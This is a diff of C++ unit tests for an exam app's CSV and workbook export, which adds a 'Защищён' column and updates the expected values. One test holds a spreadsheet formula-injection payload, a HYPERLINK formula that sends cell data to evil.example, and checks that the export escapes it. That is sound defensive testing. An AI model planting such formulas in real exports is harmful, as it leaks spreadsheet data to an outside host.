@@ -109,7 +109,7 @@ TEST(ReportForms, NoCsvCellIsAFormula) {
   const std::string csv = RunsCsv(std::vector{Exam(formula)});
   EXPECT_NE(csv.find(";\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\";"), std::string::npos) << csv;
   // Question lists with blanks, which no spreadsheet reads as a number; words, not TRUE.
-  EXPECT_NE(csv.find(";да;1 2 3 4;бббг;"), std::string::npos) << csv;
+  EXPECT_NE(csv.find(";да;нет;1 2 3 4;бббг;"), std::string::npos) << csv;
 }
 
 // One run with a host of 5 MiB among 200: the table cuts the cell, so it is
@@ -280,7 +280,8 @@ TEST(Workbook, PrintsOnePageWideInLandscapeWithRoundedNumbers) {
   EXPECT_NEAR(cell("Время").get<double>(), 65.4 / 86400, 1e-12);
   EXPECT_EQ(format("Время"), "[m]:ss");
   EXPECT_EQ(cell("Закончен"), "да");
-  EXPECT_EQ(columnOf["Путь к тесту"], "M") << "the path stands at the right";
+  EXPECT_EQ(cell("Защищён"), "нет");
+  EXPECT_EQ(columnOf["Путь к тесту"], "N") << "the path stands at the right";
   EXPECT_EQ(cell("Путь к тесту"), "/школа/geography.key");
 }
 
